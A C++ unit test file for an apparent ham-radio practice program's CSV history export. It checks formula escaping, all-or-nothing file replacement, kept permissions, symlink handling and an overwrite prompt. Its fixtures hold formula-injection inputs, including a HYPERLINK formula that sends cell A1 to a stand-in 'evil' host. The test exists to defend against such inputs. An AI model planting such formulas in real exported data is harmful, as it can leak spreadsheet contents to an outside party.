// Export CSV: cells a spreadsheet would run as formulas are kept as text, the four
// files are replaced together or not at all (a full disk, Cancel), files the user has
// keep their permissions, a read-only one stops the export, a link has its target
// written, and the window asks before it replaces anything.
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <csignal>
#include <cstring>

#include "app/history/history_export.h"
#include "app/history/history_store.h"
#include "app/history/progress_window.h"
#include "modal_closer.h"
#include "tools/fixtures/sample_history.h"

namespace {

// A file that cannot be opened gives a marker text instead of nothing, so a missing file is not
// mistaken for an empty one and shows up plainly in a failed comparison.
QByteArray bytes_of(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(missing)");
}

// Replaces the whole content. A failed assertion here leaves only this helper: the test is marked
// as failed but its next line still runs.
void write_bytes(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate)) << path.toStdString();
    f.write(bytes);
}

// Returns the permission bits without the file type that st_mode also holds. The structure starts
// zeroed, so a failed stat gives 0 besides the failed expectation. Since stat follows links, a
// link gives the mode of its target.
mode_t mode_of(const QString& path) {
    struct stat st {};
    EXPECT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
    return st.st_mode & 07777;
}

// A history with the made-up sessions, and one operator who typed formulas.
class HistoryExport : public ::testing::Test {
  protected:
    // Fills the store in the order a real session does: started, contact logged, ended. The
    // formula session comes after the sample sessions.
    void SetUp() override {
        ASSERT_TRUE(history_folder.isValid() && out.isValid());
        store = std::make_unique<HistoryStore>(history_folder.filePath("history.sqlite"));
        ASSERT_TRUE(store->recording()) << store->notice().toStdString();
        write_sample_history(*store, SampleHistory{});
        SessionRecord s;
        s.start = s.end = 46100.5;
        s.mode = 0;
        // This call sign needs both protections: it starts with an equals sign, and it holds
        // quotes that have to be doubled in the file.
        s.my_call = u"=HYPERLINK(\"http://evil/\"&A1;\"ok\")";
        store->session_started(s);
        ContactRecord c;
        // The contact's number and the session's count are set together, and the end moves on with
        // the contact, because contact_logged is given both records.
        c.number = s.contacts = 1;
        c.logged = s.end = s.start + 0.001;
        c.call = u"W5AD";
        c.exchange = u"599 001";
        // Each entry holds the part, what was typed and what was right. Both typed texts start
        // with a character that a spreadsheet takes for a formula.
        c.wrong_entries = {{EntryPart::kCall, u"@SUM(1)", u"W5AD"},
                           {EntryPart::kExchange, u"-2+3", u"599 001"}};
        store->contact_logged(s, c);
        s.end_reason = SessionEnd::kClosed;
        store->session_ended(s);
    }
    // An earlier export's files, each with a text of its own.
    void earlier_export() {
        for (const QString& path : history_csv_files(out.path()))
            write_bytes(path, "earlier " + QFileInfo(path).fileName().toUtf8());
    }
    // Compares every file byte for byte, then counts the folder's files, hidden ones included, so
    // a leftover is noticed whatever its name.
    void expect_earlier_export() {
        for (const QString& path : history_csv_files(out.path()))
            EXPECT_EQ(bytes_of(path), "earlier " + QFileInfo(path).fileName().toUtf8());
        EXPECT_EQ(QDir(out.path()).entryList(QDir::Files | QDir::Hidden).size(),
                  history_csv_files(out.path()).size())
            << "no temporary file is left behind";
    }
    // Members are destroyed in reverse order, so the store goes before the folder that holds its
    // database is removed. Keep the store declared last.
    QTemporaryDir history_folder, out;
    std::unique_ptr<HistoryStore> store;
};

// The apostrophe is added first and the CSV quoting is applied to the result: =A1,B1 becomes
// '=A1,B1 and is then quoted for its comma. The type of the value decides too: the text -2+3 gets
// an apostrophe, while the number -5 stays a number a spreadsheet can add up.
TEST(CsvCell, FormulaStartsAreKeptAsText) {
    const struct {
        QVariant value;
        const char* cell;
    } cases[] = {
        {QStringLiteral("=1+1"), "'=1+1"},
        {QStringLiteral("+44 20"), "'+44 20"},
        {QStringLiteral("-2+3"), "'-2+3"},
        {QStringLiteral("@SUM(A1)"), "'@SUM(A1)"},
        {QStringLiteral("\tx"), "'\tx"},
        {QStringLiteral("\r=1"), "\"'\r=1\""},
        {QStringLiteral("=HYPERLINK(\"http://evil/\"&A1;\"ok\")"),
         "\"'=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"ok\"\")\""},
        {QStringLiteral("=A1,B1"), "\"'=A1,B1\""},
        // Left as they are: other texts, and numbers, however they start.
        {QStringLiteral("W5AD"), "W5AD"},
        {QStringLiteral("5NN=TU"), "5NN=TU"},
        {QStringLiteral(" =1"), " =1"},
        {QString(), ""},
        {QStringLiteral("599, 001"), "\"599, 001\""},
        {QVariant(-5), "-5"},
        {QVariant(-0.5), "-0.5"},
        {QVariant(qint64(12)), "12"},
    };
    for (const auto& c : cases) EXPECT_EQ(csv_cell(c.value), QString::fromUtf8(c.cell)) << c.cell;
}

TEST_F(HistoryExport, TypedFormulasReachTheFilesAsText) {
    QStringList written;
    QString error;
    ASSERT_TRUE(export_history_csv(store->database(), out.path(), &written, &error))
        << error.toStdString();
    EXPECT_EQ(written, history_csv_files(out.path()));
    // The commas around the pattern are part of the check: they show that the apostrophe stands
    // inside the quotes of a complete cell.
    EXPECT_TRUE(bytes_of(out.filePath("sessions.csv"))
                    .contains(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"ok\"\")\","));
    const QByteArray wrong = bytes_of(out.filePath("wrong_entries.csv"));
    EXPECT_TRUE(wrong.contains(",call,'@SUM(1),W5AD\n")) << wrong.right(200).toStdString();
    EXPECT_TRUE(wrong.contains(",exchange,'-2+3,599 001\n")) << wrong.right(200).toStdString();
}

// The pile-ups' truth and verdicts and the drills' answers and rounds leave the
// program too, each table in a file of its own, what was typed kept as text.
TEST_F(HistoryExport, PileupAndDrillRowsHaveFilesOfTheirOwn) {
    SessionRecord pile;
    pile.start = pile.end = 46200.5;
    pile.mode = 0;
    // Three callers make this session a pile-up, and the same number must close the row in
    // pileup_sessions.csv.
    pile.callers = 3;
    pile.my_call = u"QX0DAH";
    store->session_started(pile);
    ContactRecord c;
    c.number = pile.contacts = 1;
    c.logged = pile.end = pile.start + 0.001;
    c.call = u"W5AB";
    c.exchange = u"599 007";
    // The logged call W5AB differs from the true W5AD while the exchanges agree, so verdict 1 has
    // to come out as the words "busted call".
    c.true_call = u"W5AD";
    c.true_exchange = u"599 007";
    c.verdict = 1;
    store->contact_logged(pile, c);
    store->session_ended(pile);
    // The typed answer starts with an equals sign and must get its apostrophe, while the call that
    // was sent stays as it is. The kind is written as a number, 2 for kCall.
    store->drill_answer({DrillKind::kCall, 46200.6, u"K1ABC", u"=K1ABC", 1.25, 30});
    store->drill_round({DrillKind::kCall, 46200.6, 46200.61, 1, 90, 1500, 34});
    ASSERT_TRUE(store->recording()) << store->notice().toStdString();
    QStringList written;
    QString error;
    ASSERT_TRUE(export_history_csv(store->database(), out.path(), &written, &error))
        << error.toStdString();
    EXPECT_EQ(written, history_csv_files(out.path()));
    const struct {
        const char* file;
        const char* heading;
        const char* row;  // the end of the last row
    } files[] = {
        {"pileup_sessions.csv", "session_id,callers\n", ",3\n"},
        {"pileup_contacts.csv", "contact_id,true_call,true_exchange,verdict\n",
         ",W5AD,599 007,busted call\n"},
        {"drill_answers.csv", "id,at,kind,sent,typed,seconds,wpm\n", ",2,K1ABC,'=K1ABC,1.25,30\n"},
        {"drill_rounds.csv", "id,started,ended,kind,lesson,percent,score,wpm\n",
         ",2,1,90,1500,34\n"},
    };
    // Only the heading and the end of the last row are compared. The ids at the start of a row
    // depend on how many rows the sample history wrote before it, so they are left out.
    for (const auto& f : files) {
        SCOPED_TRACE(f.file);
        const QByteArray bytes = bytes_of(out.filePath(QLatin1String(f.file)));
        EXPECT_TRUE(bytes.startsWith(f.heading)) << bytes.left(80).toStdString();
        EXPECT_TRUE(bytes.endsWith(f.row)) << bytes.right(80).toStdString();
    }
}

// The disk fills (the process may write no more than a few hundred bytes to a file):
// the export fails with the system's reason and the earlier files are as they were.
TEST_F(HistoryExport, AFullDiskFailsAndKeepsTheEarlierFiles) {
    earlier_export();
    rlimit saved{};
    ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &saved), 0);
    // Writing past the limit raises SIGXFSZ, which ends the process by default. With the signal
    // ignored, the write fails with EFBIG instead, and the export can report that error.
    auto* previous = std::signal(SIGXFSZ, SIG_IGN);
    // A limit of 0 refuses the very first byte, while 300 and 20000 let the writing get further
    // before it fails. The earlier files must survive each time, so every round starts from the
    // same folder.
    for (rlim_t limit : {rlim_t(0), rlim_t(300), rlim_t(20000)}) {
        SCOPED_TRACE(limit);
        rlimit tight = saved;
        // Only the soft limit is lowered. The hard one stays, so the process may raise the soft
        // limit again afterwards.
        tight.rlim_cur = limit;
        ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &tight), 0);
        QString error;
        const bool written = export_history_csv(store->database(), out.path(), nullptr, &error);
        // Restored before anything is checked, since the limit holds for the whole process and
        // would also cut off test output that goes to a file.
        setrlimit(RLIMIT_FSIZE, &saved);
        EXPECT_FALSE(written);
        EXPECT_TRUE(error.contains(QString::fromLocal8Bit(std::strerror(EFBIG))))
            << error.toStdString();
        expect_earlier_export();
    }
    std::signal(SIGXFSZ, previous);
}

TEST_F(HistoryExport, ReplacedFilesKeepTheirPermissionsAndReadOnlyStopsIt) {
    earlier_export();
    const QString sessions = out.filePath("sessions.csv");
    const QString contacts = out.filePath("contacts.csv");
    ASSERT_EQ(::chmod(QFile::encodeName(contacts).constData(), 0600), 0);
    // One read-only file is enough to stop everything: contacts.csv could be written, yet it must
    // keep its earlier text too.
    ASSERT_EQ(::chmod(QFile::encodeName(sessions).constData(), 0444), 0);
    QString error;
    EXPECT_FALSE(export_history_csv(store->database(), out.path(), nullptr, &error));
    EXPECT_TRUE(error.contains(QStringLiteral("read-only"))) << error.toStdString();
    EXPECT_TRUE(error.contains(sessions)) << error.toStdString();
    expect_earlier_export();

    // The same folder is exported to again once sessions.csv is writable. The two files have
    // different modes, so giving all files one fixed mode would fail the checks below.
    ASSERT_EQ(::chmod(QFile::encodeName(sessions).constData(), 0640), 0);
    ASSERT_TRUE(export_history_csv(store->database(), out.path(), nullptr, &error))
        << error.toStdString();
    EXPECT_EQ(mode_of(contacts), 0600u);
    EXPECT_EQ(mode_of(sessions), 0640u);
    EXPECT_TRUE(bytes_of(contacts).startsWith("id,session_id,"));
}

TEST_F(HistoryExport, ALinkHasTheFileItLeadsToWritten) {
    QTemporaryDir elsewhere;
    const QString target = elsewhere.filePath("mine.csv");
    write_bytes(target, "mine");
    ASSERT_TRUE(QFile::link(target, out.filePath("contacts.csv")));
    QString error;
    ASSERT_TRUE(export_history_csv(store->database(), out.path(), nullptr, &error))
        << error.toStdString();
    // Renaming a new file over the link would leave an ordinary file here and "mine" in the
    // target. Both this line and the next would show it.
    EXPECT_TRUE(QFileInfo(out.filePath("contacts.csv")).isSymLink());
    EXPECT_TRUE(bytes_of(target).startsWith("id,session_id,"));
    // The folder of the target must hold nothing else either, so no temporary file may stay beside
    // the real file.
    EXPECT_EQ(QDir(elsewhere.path()).entryList(QDir::Files | QDir::Hidden),
              QStringList{"mine.csv"});
}

TEST_F(HistoryExport, GoesASliceAtATimeAndCancelKeepsTheEarlierFiles) {
    earlier_export();
    HistoryCsvExport job(store->database(), out.path());
    double last = 0;
    int slices = 0;
    // The count goes up only while the job is still running, so 3 means that three steps in a row
    // left work to do. The body runs after the first two of them, and a job that finished in its
    // second step would leave the count at 1.
    while (job.step(0) == HistoryCsvExport::State::kRunning && ++slices < 3) {
        EXPECT_GE(job.fraction(), last);
        EXPECT_LT(job.fraction(), 1.0);
        last = job.fraction();
    }
    EXPECT_EQ(slices, 3) << "a slice writes some of the rows, not all";
    EXPECT_GT(last, 0.0);
    // Cancelled in the middle, with some rows already written, and the state has to change at once
    // without another step.
    job.cancel();
    EXPECT_EQ(job.state(), HistoryCsvExport::State::kCancelled);
    expect_earlier_export();
}

// The window asks before it replaces files already in the folder; only a yes does.
TEST_F(HistoryExport, TheWindowAsksBeforeReplacing) {
    earlier_export();
    ProgressWindow window(*store);
    {
        // Each closer lives in a block of its own, so its list holds only the boxes of one export.
        // After Cancel there must be just the question and no report.
        ModalCloser boxes(QMessageBox::Cancel);
        EXPECT_FALSE(window.export_to(out.path()));
        ASSERT_EQ(boxes.texts().size(), 1);
        EXPECT_TRUE(boxes.texts()[0].contains(QStringLiteral("contacts.csv")));
        EXPECT_TRUE(boxes.texts()[0].contains(QStringLiteral("Replace")));
    }
    expect_earlier_export();
    {
        ModalCloser boxes(QMessageBox::Yes);
        EXPECT_TRUE(window.export_to(out.path()));
        ASSERT_EQ(boxes.texts().size(), 2) << "the question, then what was written";
        EXPECT_TRUE(boxes.texts()[1].startsWith(QStringLiteral("The history was written to")));
    }
    EXPECT_TRUE(bytes_of(out.filePath("practice.csv")).startsWith("id,started,"));
    // Into an empty folder it writes without a question.
    QTemporaryDir fresh;
    // The single box expected here is the report of what was written; a question would make it
    // two.
    ModalCloser boxes;
    EXPECT_TRUE(window.export_to(fresh.path()));
    EXPECT_EQ(boxes.texts().size(), 1);
}

}  // namespace
